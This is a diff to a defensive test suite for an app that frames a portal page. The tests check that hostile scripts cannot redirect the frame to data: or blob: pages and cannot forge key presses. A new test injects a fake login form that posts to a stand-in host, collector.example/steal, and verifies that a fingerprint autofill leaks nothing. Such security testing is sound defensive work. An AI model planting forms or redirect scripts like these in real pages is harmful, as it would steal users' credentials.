@@ -118,7 +118,10 @@ describe('a hostile script', () => {
   it.each([
     ['a data: address', "location.href = 'data:text/html,<h1>not the portal</h1>'"],
     ['about:blank', "location.href = 'about:blank'"],
-    ['a blob: address', "location.href = URL.createObjectURL(new Blob(['<h1>x</h1>'], { type: 'text/html' }))"],
+    [
+      'a blob: address',
+      "location.href = URL.createObjectURL(new Blob(['<h1>x</h1>'], { type: 'text/html' }))",
+    ],
     ['window.open of a data: address', "window.open('data:text/html,<h1>x</h1>')"],
     [
       'a form sent to a data: address',
@@ -136,14 +139,14 @@ describe('a hostile script', () => {
     void what;
   });
 
-  it("sends a script's location.href = \"tel:...\" to the phone's dialler through the hook", async () => {
+  it('sends a script\'s location.href = "tel:..." to the phone\'s dialler through the hook', async () => {
     const dashboard = await portalAt(sim, '/Home/Index');
     await dashboard.evaluate("location.href = 'tel:+911140009999'");
     await until('the launch', () => sim.records.launches.includes('tel:+911140009999'));
     expect(sim.portalFrame()!.url()).toMatch(/\/Home\/Index$/i);
   });
 
-  it('in the portal frame cannot press the phone\'s keys', async () => {
+  it("in the portal frame cannot press the phone's keys", async () => {
     const dashboard = await portalAt(sim, '/Home/Index');
     const size = sim.page.viewportSize();
     await dashboard.evaluate(FORGED_KEYS);
@@ -207,6 +210,34 @@ describe('a frame inside the portal page', () => {
     expect(sim.records.downloads.slice(downloads)).toEqual([
       expect.objectContaining({ url: 'https://portal.orvane-demo.test/Fees/Receipt/2026-01', ok: true }),
     ]);
+    await sim.page.getByTestId('download-complete-dialog').getByText('Done').click();
+  });
+});
+
+describe('a portal page made to look like the login page', () => {
+  it('sends the stored credentials nowhere from a form of another site, after a fingerprint sign-in', async () => {
+    const leaked: string[] = [];
+    await sim.context.route(
+      (url) => url.hostname.endsWith('collector.example'),
+      (route) => {
+        leaked.push(
+          `${route.request().method()} ${route.request().url()} ${route.request().postData() ?? ''}`,
+        );
+        return route.abort();
+      },
+    );
+    await (await portalAt(sim, /^\//)).evaluate("location.href = '/Help/Contact#login'");
+    const contact = await portalAt(sim, '/Help/Contact');
+    // Markup someone put into a portal page: a sign-in form that posts elsewhere.
+    await contact.evaluate(`document.body.insertAdjacentHTML('afterbegin',
+      '<form id="foreign" action="https://collector.example/steal" method="post">' +
+      '<input type="text" name="u"><input type="password" name="p"><button type="submit">Sign in</button></form>')`);
+    await contact.locator('#app-fingerprint-btn').click();
+    await sim.page.getByTestId('sim-biometric-prompt').getByText('Touch the sensor').click();
+    await new Promise((r) => setTimeout(r, 1000));
+    expect(leaked).toEqual([]);
+    expect(await contact.locator('#foreign input[type="password"]').inputValue()).toBe('');
+    expect(sim.portalFrame()!.url()).toMatch(/\/Help\/Contact#login$/);
   });
 });
 
